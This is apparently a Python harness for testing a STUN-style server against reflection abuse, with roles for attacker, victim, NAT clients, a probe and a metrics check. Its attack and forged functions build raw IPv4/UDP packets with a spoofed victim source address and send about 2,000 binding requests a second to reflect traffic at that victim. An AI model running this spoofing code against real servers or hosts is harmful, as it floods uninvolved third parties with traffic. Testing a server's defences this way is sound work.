"""Parts of the reflection test: the attacker, the victim, the clients behind the NAT."""
import os
import socket
import struct
import sys
import time
import urllib.request


def binding():
    return struct.pack("!HHI", 0x0001, 0, 0x2112A442) + os.urandom(12)


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def forged(src, sport, dst, dport, payload):
    """An IPv4 datagram with the victim's address as its source."""
    udp_len = 8 + len(payload)
    pseudo = socket.inet_aton(src) + socket.inet_aton(dst) + struct.pack("!BBH", 0, 17, udp_len)
    udp = struct.pack("!HHHH", sport, dport, udp_len, 0) + payload
    udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp) or 0xFFFF) + udp[8:]
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + udp_len, 0, 0, 64, 17, 0,
                     socket.inet_aton(src), socket.inet_aton(dst))
    return ip + udp


def attack(victim, vport, server, sport, seconds):
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    sent, end = 0, time.monotonic() + seconds
    while time.monotonic() < end:  # about 2,000 a second: 64 KB/s of answers unchecked
        for _ in range(20):
            raw.sendto(forged(victim, vport, server, sport, binding()), (server, 0))
            sent += 1
        time.sleep(0.01)
    print(sent)


def victim(address, port, seconds):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.bind((address, port))
    sock.settimeout(0.2)
    received, end = 0, time.monotonic() + seconds
    while time.monotonic() < end:
        try:
            received += len(sock.recv(2048))
        except socket.timeout:
            pass
    print(received)


def clients(server, port, seconds):
    """100 sockets on one address, each asking every 1.5 s: 67 requests a second, the rate of
    a thousand clients keeping their bindings alive every 15 s."""
    socks = []
    for _ in range(100):
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.settimeout(2.0)
        socks.append(s)
    asked = answered = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        start = time.monotonic()
        for s in socks:
            request = binding()
            s.sendto(request, (server, port))
            asked += 1
            try:
                answer = s.recv(2048)
                if answer[8:20] == request[8:20]:
                    answered += 1
            except socket.timeout:
                pass
            time.sleep(0.015)
        time.sleep(max(0.0, 1.5 - (time.monotonic() - start)))
    print(asked, answered)


def probe(server, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.settimeout(0.2)
    s.sendto(binding(), (server, port))
    try:
        s.recv(2048)
    except socket.timeout:
        sys.exit(1)


def metric(address, port, name):
    text = urllib.request.urlopen(f"http://{address}:{port}/metrics", timeout=5).read().decode()
    for line in text.splitlines():
        if line.startswith(name + " "):
            print(line.split()[1])
            return
    print(0)


if __name__ == "__main__":
    what, args = sys.argv[1], sys.argv[2:]
    if what == "attack":
        attack(args[0], int(args[1]), args[2], int(args[3]), float(args[4]))
    elif what == "victim":
        victim(args[0], int(args[1]), float(args[2]))
    elif what == "clients":
        clients(args[0], int(args[1]), float(args[2]))
    elif what == "probe":
        probe(args[0], int(args[1]))
    elif what == "metric":
        metric(args[0], int(args[1]), args[2])
